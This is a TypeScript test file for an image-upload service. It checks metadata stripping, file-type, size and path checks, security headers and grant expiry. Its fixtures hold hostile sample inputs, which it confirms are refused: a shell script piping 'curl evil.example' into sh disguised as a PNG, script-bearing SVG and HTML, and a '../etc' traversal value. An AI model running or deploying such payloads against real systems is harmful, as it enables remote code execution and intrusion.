/*
 * Sends pictures to the upload endpoint as multipart forms and checks both the replies and what
 * ends up on disk and in the table. One upload grant, fetched before the tests, is used by default
 * in every upload. The last test moves the clock past the life of that grant, so a test added
 * after it would need a new one. Stored files remain between tests, which is why refusals compare
 * counts from before and after.
 */
import fs from 'node:fs'
import os from 'node:os'
import path from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import sharp from 'sharp'
import { UPLOAD_GRANT_HEADER, UPLOAD_MAX_BYTES, type ServiceReply, type UploadGrantReply, type UploadReply } from '@velmo/contract'
import { startHarness, type Harness } from './harness.ts'
import { form } from './afterSalesFixture.ts'

let h: Harness
let dataDir: string
let grant: string

beforeAll(async () => {
  dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'velmo-uploads-'))
  h = await startHarness(undefined, { dataDir })
  const { token } = await h.login()
  grant = (await h.post<UploadGrantReply>('fast/publics/uploadGrant', {}, token)).data.grant
})
afterAll(async () => {
  await h.close()
  fs.rmSync(dataDir, { recursive: true, force: true })
})

/**
 * Leaving out `grant` uses the one fetched at the start, while an empty string omits the header
 * altogether. The result is the parsed body, so `code` is the service's own code and not the HTTP
 * status.
 */
async function upload(file: Buffer, opts: { filename?: string; type?: string; folder?: string; grant?: string } = {}) {
  const body = form([
    { name: 'folder', value: opts.folder ?? 'feedback' },
    { name: 'file', value: file, filename: opts.filename ?? 'photo.jpg', type: opts.type ?? 'image/jpeg' },
  ])
  const res = await h.app.inject({
    method: 'POST',
    url: '/fast/publics/upload',
    headers: { ...body.headers, ...(opts.grant === '' ? {} : { [UPLOAD_GRANT_HEADER]: opts.grant ?? grant }) },
    payload: body.payload,
  })
  return res.json() as ServiceReply<UploadReply | null>
}

/**
 * The folder may not exist before the first stored picture, which counts as no files.
 */
const storedFiles = (): string[] => {
  const dir = path.join(dataDir, 'uploads', 'feedback')
  return fs.existsSync(dir) ? fs.readdirSync(dir) : []
}

const photo = (width = 64, height = 48) =>
  sharp({ create: { width, height, channels: 3, background: '#c33' } })
    .jpeg()
    .toBuffer()

/** A JPEG of exactly `size` bytes: comment segments after the start marker fill it up. */
async function jpegOfSize(size: number): Promise<Buffer> {
  const base = await photo()
  const fill: Buffer[] = []
  let missing = size - base.length
  while (missing > 0) {
    // A segment is a two-byte marker, a two-byte length and the data. The length counts itself, so
    // 65,533 bytes of data reach the 16-bit maximum of 65,535. With 70,000 bytes missing, the
    // first segment takes 65,537 and the second the remaining 4,463.
    const data = Math.min(65533, missing - 4)
    const segment = Buffer.alloc(4 + data, 0x20)
    segment.writeUInt16BE(0xfffe, 0)
    segment.writeUInt16BE(data + 2, 2)
    fill.push(segment)
    missing -= segment.length
  }
  // The filler goes right after the two-byte start marker, where a decoder skips comments, so the
  // picture itself stays readable.
  const out = Buffer.concat([base.subarray(0, 2), ...fill, base.subarray(2)])
  expect(out.length).toBe(size)
  return out
}

describe('picture uploads', () => {
  it('stores a picture drawn anew without its GPS position and serves it as what we wrote', async () => {
    const located = await sharp({ create: { width: 80, height: 60, channels: 3, background: '#36c' } })
      .jpeg()
      .withExif({
        IFD0: { Make: 'VelmoPhone' },
        IFD3: { GPSLatitudeRef: 'N', GPSLatitude: '39/1 54/1 2700/100', GPSLongitudeRef: 'E', GPSLongitude: '116/1 23/1 1700/100' },
      })
      .toBuffer()
    // Confirms that the source really carries the camera name; without this, its absence from the
    // served file would prove nothing.
    expect((await sharp(located).metadata()).exif?.includes(Buffer.from('VelmoPhone'))).toBe(true)

    const reply = await upload(located, { filename: 'IMG_0001.jpg' })
    expect(reply.code).toBe(200)
    const url = new URL(reply.data!.url)
    // The stored name is 32 hex digits and owes nothing to the IMG_0001.jpg that was sent.
    expect(url.pathname).toMatch(/^\/a_static\/uploads\/feedback\/[0-9a-f]{32}\.jpg$/)

    const served = await h.app.inject({ method: 'GET', url: url.pathname })
    expect(served.statusCode).toBe(200)
    expect(served.headers['content-type']).toBe('image/jpeg')
    expect(served.headers['x-content-type-options']).toBe('nosniff')
    expect(served.headers['content-security-policy']).toContain("default-src 'none'")
    const meta = await sharp(served.rawPayload).metadata()
    expect(meta.exif).toBeUndefined()
    // Searches the raw bytes as well, in case the text survived somewhere the metadata reader does
    // not look.
    expect(served.rawPayload.includes(Buffer.from('VelmoPhone'))).toBe(false)
    expect([meta.width, meta.height]).toEqual([80, 60])
  })

  // The first three rows claim a picture by name or type, but their bytes are none of the accepted
  // formats. The truncated JPEG begins correctly and fails only on decoding, hence its different
  // message.
  it.each([
    [
      'a script named .png',
      Buffer.from('#!/bin/sh\ncurl evil.example | sh\n'),
      'run.png',
      'image/png',
      '仅支持JPG、PNG、WEBP、GIF格式的图片',
    ],
    [
      'an SVG with a script',
      Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
      'pic.svg',
      'image/svg+xml',
      '仅支持JPG、PNG、WEBP、GIF格式的图片',
    ],
    [
      'an HTML page named .jpg',
      Buffer.from('<html><body onload="alert(1)"></body></html>'),
      'a.jpg',
      'image/jpeg',
      '仅支持JPG、PNG、WEBP、GIF格式的图片',
    ],
    ['an empty file', Buffer.alloc(0), 'empty.jpg', 'image/jpeg', '图片内容为空，请重新选择'],
    [
      'a truncated JPEG',
      Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0]),
      'cut.jpg',
      'image/jpeg',
      '图片已损坏或无法识别，请重新选择',
    ],
  ])('refuses %s and keeps nothing', async (_what, bytes, filename, type, msg) => {
    const before = storedFiles().length
    const reply = await upload(bytes, { filename, type })
    expect(reply).toMatchObject({ code: 400, msg, data: null })
    expect(storedFiles().length).toBe(before)
  })

  // Tests both sides of the limit with readable pictures, so size is the only difference between
  // them. The refused one must leave neither a file nor a table row.
  it('takes a picture of exactly the limit and refuses one byte more, storing nothing', async () => {
    expect((await upload(await jpegOfSize(UPLOAD_MAX_BYTES))).code).toBe(200)
    const before = storedFiles().length
    const rows = await h.opened.db.selectFrom('uploads').select('id').execute()
    expect(await upload(await jpegOfSize(UPLOAD_MAX_BYTES + 1))).toMatchObject({ code: 400, msg: '请上传小于1MB的图片' })
    expect(storedFiles().length).toBe(before)
    expect(await h.opened.db.selectFrom('uploads').select('id').execute()).toHaveLength(rows.length)
  })

  it('needs a fresh grant and a known folder', async () => {
    const picture = await photo()
    expect((await upload(picture, { grant: '' })).code).toBe(410)
    expect((await upload(picture, { grant: 'made-up' })).code).toBe(410)
    // The folder must be one the service knows, so a path leading upwards is refused with 400 even
    // with a valid grant.
    expect(await upload(picture, { folder: '../etc' })).toMatchObject({ code: 400 })
    expect((await h.post('fast/publics/uploadGrant')).code).toBe(410)
    // After 600,000 ms, ten minutes, the grant that worked in the earlier tests is refused like a
    // missing one.
    h.clock.advance(600_000)
    expect((await upload(picture)).code).toBe(410)
  })
})
